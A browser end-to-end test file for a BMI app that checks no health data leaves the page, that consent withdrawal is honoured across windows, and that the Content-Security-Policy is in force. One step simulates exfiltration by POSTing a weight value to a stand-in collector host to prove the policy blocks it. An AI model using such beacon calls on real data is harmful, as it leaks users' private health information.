/*
 * Checks in a real browser what the app sends out and when. The first test seeds distinctive
 * health values, walks through a session from the consent gate to the withdrawal while recording
 * requests and analytics calls, then searches the recordings for those values. The second
 * withdraws consent in one window and watches another window of the same context go quiet. The
 * last group reads the Content-Security-Policy from the built HTML and tries it in a live page.
 * The tests share one browser, but each page test opens and closes its own context.
 */
import { readFileSync } from 'node:fs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page, Request } from 'playwright-core';
import { BASE, PREFS_PREFIX, launchBrowser, openPhone, readPrefs, waitForConsole } from './harness';
import {
  consent,
  dayAgo,
  gate,
  noFill,
  openTab,
  settingsText,
  squash,
  storedRecords,
  waitForHome,
} from './journey-helpers';

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser.close();
});

/** Distinctive health values: none of them may leave the page in any form. */
const seededSettings = settingsText({ h: 173.4, w: 81.7, t: 66.6 });
/**
 * Two records, so the history event later counts 2, and the export 3 once the typed weigh-in is
 * added.
 */
const seededRecords =
  '[{"d":"2026-12-10","h":173.4,"w":82.9},{"d":"2026-12-13","h":173.4,"w":81.7}]';
/**
 * Differs from the seeded weights, so a hit on it points to the entry made during the session.
 */
const typedWeight = '79.3';
/**
 * The search is by plain substring, so a value added here must be unusual enough not to turn up by
 * chance in a URL or header. Some entries are the same value written another way, such as 1734 for
 * 173.4.
 */
const healthValues = [
  '173.4',
  '1734',
  '81.7',
  '82.9',
  '66.6',
  typedWeight,
  '2026-12-13',
  '2026-12-10',
  '20261213',
  '12月13日',
  dayAgo(0).key,
];

/** Every way a value could be written into a URL or a body. */
function spellings(value: string): string[] {
  // Digits, dots and hyphens pass through encoding unchanged, so the three spellings differ only
  // for a value like 12月13日: 月 becomes %E6%9C%88 when encoded once and %25E6%259C%2588 when
  // encoded twice.
  return [value, encodeURIComponent(value), encodeURIComponent(encodeURIComponent(value))];
}

/**
 * Hits come back in the order of `healthValues`, not in the order they stand in the text.
 */
function carriedValues(text: string): string[] {
  return healthValues.filter((v) => spellings(v).some((s) => text.includes(s)));
}

interface Seen {
  url: string;
  method: string;
  body: string;
  headers: string;
  beforeConsent: boolean;
}

/** Closes any simulated splash or interstitial as soon as it shows, as a quick user would. */
const dismissAds = `
  setInterval(() => {
    for (const id of ['sim-splash-skip', 'sim-interstitial-close']) {
      const b = document.querySelector('[data-testid="' + id + '"]');
      if (b instanceof HTMLElement) b.click();
    }
  }, 150);
`;

describe('what leaves the phone', () => {
  it('nothing before consent but the app’s own files; never a health value; only counts to analytics', async () => {
    // The app is opened further down by `goto`, once the recorder, the route and the ad script are
    // in place, so its very first requests are seen too.
    const phone = await openPhone(browser, {
      prefs: { 'bmi.settings.v1': seededSettings, 'bmi.records.v1': seededRecords },
      path: null,
    });
    const { page, context } = phone;
    const seen: Seen[] = [];
    const blocked: string[] = [];
    let consented = false;
    // If the headers cannot be read, an empty object stands in, so the request is still listed
    // with its URL and body.
    const record = async (request: Request): Promise<void> => {
      seen.push({
        url: request.url(),
        method: request.method(),
        body: request.postDataBuffer()?.toString('utf8') ?? '',
        headers: JSON.stringify(await request.allHeaders().catch(() => ({}))),
        beforeConsent: !consented,
      });
    };
    context.on('request', (request) => void record(request));
    // Requests to another host are noted and aborted, so an escape shows up in `blocked` without
    // reaching that host.
    await context.route('**/*', async (route) => {
      const url = new URL(route.request().url());
      if (url.origin !== BASE) {
        blocked.push(url.href);
        return route.abort('blockedbyclient');
      }
      return route.continue();
    });
    await context.addInitScript(dismissAds);

    // Before consent: the gate, its links are not followed, nothing but the app's files.
    await page.goto(`${BASE}/`);
    await gate(page).waitFor();
    // Gives the page time to send something it should not; the checks below prove an absence.
    await page.waitForTimeout(2000);
    const early = seen.filter((s) => s.beforeConsent);
    // With no requests recorded, the filters below would pass without having checked anything.
    expect(early.length).toBeGreaterThan(0);
    expect(early.filter((s) => new URL(s.url).origin !== BASE)).toEqual([]);
    expect(early.filter((s) => s.method !== 'GET')).toEqual([]);
    expect(early.filter((s) => s.url.includes('/api/'))).toEqual([]);
    expect(await page.evaluate(() => window.__umengCalls ?? [])).toEqual([]);

    // Consent, then a whole session: every tab, a weigh-in, the export, the withdrawal.
    consented = true;
    await gate(page).getByRole('button', { name: '同意并继续' }).tap();
    await waitForHome(page, 30_000);
    // Waits for the configuration sync, so that its request is among those examined at the end.
    await waitForConsole(phone, '[广告] 服务端配置同步完成', 15_000);
    // The visiting order fixes the order of the analytics events expected below: history before
    // advice. It ends on Home, where the button for a new weigh-in is.
    for (const label of ['记录', '建议', '标准', '我的', '首页'] as const) {
      await openTab(page, label);
      await page.waitForTimeout(600);
    }
    await page.locator('[data-testid="go-input"]:visible').tap();
    await page.locator('[data-testid="input-screen"]:visible').waitFor();
    await page.waitForTimeout(400);
    await page.locator('[data-testid="weight-field"]:visible').fill(typedWeight);
    await page.locator('[data-testid="input-save"]:visible').tap();
    // The input screen must be gone before the next tab is opened.
    await page.locator('[data-testid="input-screen"]:visible').waitFor({ state: 'detached' });
    await page.waitForTimeout(1500);
    await openTab(page, '我的');
    await page.getByRole('button', { name: '导出数据（CSV）' }).tap();
    const csv = page.getByTestId('csv-dialog');
    await csv.getByText('导出 CSV').waitFor();
    // 81.7 / 1.734² = 27.17, written as 27.2.
    expect(await csv.locator('pre').textContent()).toContain('2026-12-13,173.4,81.7,27.2,超重');
    await csv.getByRole('button', { name: '关闭' }).tap();
    await page.getByRole('button', { name: '撤回隐私授权' }).tap();
    await page.getByRole('dialog').getByRole('button', { name: '确认撤回' }).tap();
    await gate(page).waitFor();
    await page.waitForTimeout(500);
    // Withdrawing consent leaves the stored data alone: two seeded records and the typed one.
    expect(await storedRecords(page)).toHaveLength(3);

    // Copied before the forbidden request below, so that errors it causes do not count against the
    // session.
    const errorsOfTheSession = [...phone.errors];
    expect(phone.consoleLines.some((l) => /^\[广告\] .*加载成功/.test(l))).toBe(true);

    // The page itself cannot reach another host: the policy blocks it before the network.
    const outside = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.blockedURI));
      // The value is in both the URL and the body. Were the policy to let the request through, the
      // route above would list it in `blocked`, which must still be empty below.
      const outcome = await fetch('https://collector.example.com/beacon?w=81.7', {
        method: 'POST',
        body: '81.7',
      }).then(
        () => 'sent',
        () => 'refused',
      );
      // Leaves time for the violation event, which need not have arrived when the fetch is
      // rejected.
      await new Promise((r) => setTimeout(r, 100));
      return { outcome, violations };
    });
    expect(outside.outcome).toBe('refused');
    expect(outside.violations.join(' ')).toContain('collector.example.com');

    // The search finds what it looks for, in each of its spellings.
    expect(carriedValues(seededRecords)).toEqual([
      '173.4',
      '81.7',
      '82.9',
      '2026-12-13',
      '2026-12-10',
    ]);
    expect(carriedValues(`/x?h=${encodeURIComponent('{"h":66.6}')}`)).toEqual(['66.6']);
    // The line breaks keep a value from being matched across the seam between two parts.
    const carrying = seen.filter(
      (s) => carriedValues(`${s.url}\n${s.body}\n${s.headers}`).length > 0,
    );
    const calls = await page.evaluate(() => window.__umengCalls ?? []);
    console.log(
      `requests seen: ${seen.length} (before consent ${early.length}, to other hosts ${blocked.length}); ` +
        `carrying a health value: ${carrying.length}; analytics calls: ${calls.length}`,
    );
    expect(blocked).toEqual([]);
    expect(seen.filter((s) => new URL(s.url).origin !== BASE)).toEqual([]);
    expect(carrying.map((s) => `${s.method} ${s.url}`)).toEqual([]);
    expect(seen.filter((s) => s.method !== 'GET').map((s) => `${s.method} ${s.url}`)).toEqual([]);
    // The only dynamic request is the ad configuration, a plain GET.
    const api = seen.filter((s) => new URL(s.url).pathname.startsWith('/api/'));
    expect(api.length).toBeGreaterThan(0);
    // Compared as sets: repeated fetches are fine, but another path or an added query string is
    // not.
    expect(new Set(api.map((s) => s.url))).toEqual(new Set([`${BASE}/api/ad-config.json`]));

    // Analytics: the consent calls, then events with counts and labels only.
    expect(carriedValues(JSON.stringify(calls))).toEqual([]);
    const events = calls.filter((c) => c.method === 'onEvent');
    expect(events.length).toBeGreaterThanOrEqual(3);
    const allowed: Record<string, string[]> = {
      bmi_history_viewed: ['total'],
      bmi_advice_viewed: ['category', 'cards'],
      bmi_data_exported: ['total'],
    };
    for (const call of events) {
      const { eventId, params } = call.options as {
        eventId: string;
        params: Record<string, unknown>;
      };
      expect(Object.keys(allowed)).toContain(eventId);
      // Names and order must both match, so a new parameter fails here until it is listed in
      // `allowed`.
      expect(Object.keys(params)).toEqual(allowed[eventId]);
      for (const [key, value] of Object.entries(params)) {
        if (key === 'category') expect(['偏瘦', '正常', '超重', '肥胖', 'empty']).toContain(value);
        else expect(Number.isInteger(value)).toBe(true);
      }
    }
    const ids = events.map((c) => (c.options as { eventId: string }).eventId);
    expect(ids).toEqual(['bmi_history_viewed', 'bmi_advice_viewed', 'bmi_data_exported']);
    // The history was viewed before the weigh-in, hence 2, and the export came after it, hence 3.
    // The number of advice cards is left open.
    expect(events.map((c) => (c.options as { params: unknown }).params)).toEqual([
      { total: 2 },
      { category: '超重', cards: expect.any(Number) },
      { total: 3 },
    ]);
    const methods = calls.map((c) => c.method);
    // The grant must be reported before the library is initialised, and the withdrawal must be the
    // last call made.
    expect(methods.slice(0, 3)).toEqual(['submitPolicyGrantResult', 'preInit', 'initCommon']);
    expect(methods[methods.length - 1]).toBe('submitPolicyGrantResult');
    expect(squash(JSON.stringify(calls[calls.length - 1]?.options))).toContain('false');
    expect((await readPrefs(page)).privacy_agreed_version).toBeUndefined();
    expect(errorsOfTheSession).toEqual([]);
    await context.close();
  });
});

describe('consent in a second window', () => {
  it('a withdrawal in one window takes the other to the gate, with no request after it', async () => {
    const a = await openPhone(browser, {
      prefs: { ...consent, 'bmi.settings.v1': seededSettings, 'bmi.records.v1': seededRecords },
      local: noFill,
    });
    await waitForHome(a.page);
    // A page of the same context shares its localStorage, so a change made in window A raises a
    // storage event in window B.
    const b = await a.context.newPage();
    const seen: string[] = [];
    let withdrawn = false;
    // The gate's own files may load; nothing may go to the ad configuration or elsewhere.
    b.on('request', (r) => {
      const url = r.url();
      if (withdrawn && (url.includes('/api/') || !url.startsWith(BASE))) seen.push(url);
    });
    const adLines: string[] = [];
    b.on('console', (m) => {
      if (withdrawn && /\[广告\]|\[友盟\]/.test(m.text())) adLines.push(m.text());
    });
    await b.goto(`${BASE}/`);
    await waitForHome(b);
    // What window B asked for at its start has been answered before the withdrawal.
    await b.waitForTimeout(3000);
    // Window B has started with consent, so its calls so far are the baseline; the count must not
    // grow after the withdrawal.
    const analyticsBefore = await b.evaluate(() => (window.__umengCalls ?? []).length);
    // Window A withdraws: its write of the stored consent is what window B hears of.
    withdrawn = true;
    await a.page.evaluate(
      (key) => localStorage.removeItem(key),
      `${PREFS_PREFIX}privacy_agreed_version`,
    );
    await b.getByRole('button', { name: '同意并继续' }).waitFor({ timeout: 5000 });
    // Window B goes to the background and comes back.
    for (const state of ['hidden', 'visible']) {
      // Overrides the visibility state and fires its event by hand. The property has to be
      // configurable, or defining it again in the second round would throw.
      await b.evaluate((s) => {
        Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => s });
        document.dispatchEvent(new Event('visibilitychange'));
      }, state);
      await b.waitForTimeout(1000);
    }
    expect(seen).toEqual([]);
    expect(adLines).toEqual([]);
    expect(await b.evaluate(() => (window.__umengCalls ?? []).length)).toBe(analyticsBefore);
    await a.context.close();
  });
});

describe('the built page’s Content-Security-Policy', () => {
  // Read while the tests are being collected, so the build must exist before this file is run.
  const html = readFileSync(`${process.env.E2E_DIST ?? 'dist'}/index.html`, 'utf8');

  it('allows scripts only from the app, no inline script, and network only to the app and the publisher', () => {
    const meta = /<meta\s+http-equiv="Content-Security-Policy"\s+content="([^"]*)"/i.exec(html);
    expect(meta).not.toBeNull();
    // The HTML is read as text, not parsed, so quotes written as entities have to be decoded
    // first.
    const policy = (meta?.[1] ?? '').replace(/&#39;/g, "'").replace(/&quot;/g, '"');
    // Maps each directive to its sources: `script-src 'self'` gives the key script-src with one
    // source. The empty piece after a closing semicolon is dropped.
    const directives = new Map(
      policy
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .filter((parts) => parts[0])
        .map((parts) => [parts[0] ?? '', parts.slice(1)] as const),
    );
    console.log(`Content-Security-Policy: ${policy}`);
    expect(directives.get('script-src')).toEqual(["'self'"]);
    expect(policy).not.toContain("'unsafe-eval'");
    expect(directives.get('script-src')).not.toContain("'unsafe-inline'");
    const connect = directives.get('connect-src') ?? [];
    expect(connect).toContain("'self'");
    // The publisher's address in this build is the test server's own, so it is the one source
    // allowed besides 'self'.
    expect(connect.filter((source) => source !== "'self'")).toEqual([BASE]);
    expect(directives.get('default-src')).toEqual(["'self'"]);
    expect(directives.get('object-src')).toEqual(["'none'"]);

    const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/gi)];
    expect(scripts.length).toBeGreaterThan(0);
    for (const [, attrs, body] of scripts) {
      // Every script tag must load a file by a path from the root and have no code between its
      // tags.
      expect(attrs).toMatch(/\bsrc="\/[^"]+"/);
      expect((body ?? '').trim()).toBe('');
    }
    // Inline event handlers such as onclick="…" count as inline script too.
    expect(html).not.toMatch(/\son[a-z]+="/i);
  });

  it('is in force in the page: an inline script does not run', async () => {
    const phone = await openPhone(browser, { path: '/' });
    const page: Page = phone.page;
    await gate(page).waitFor();
    // An inline script runs as soon as it is appended if the policy allows it, so a flag still
    // unset after 100 ms means it was blocked.
    const ran = await page.evaluate(async () => {
      const w = window as Window & { __inlineRan?: boolean };
      const s = document.createElement('script');
      s.textContent = 'window.__inlineRan = true;';
      document.body.append(s);
      await new Promise((r) => setTimeout(r, 100));
      return w.__inlineRan === true;
    });
    expect(ran).toBe(false);
    await phone.context.close();
  });
});
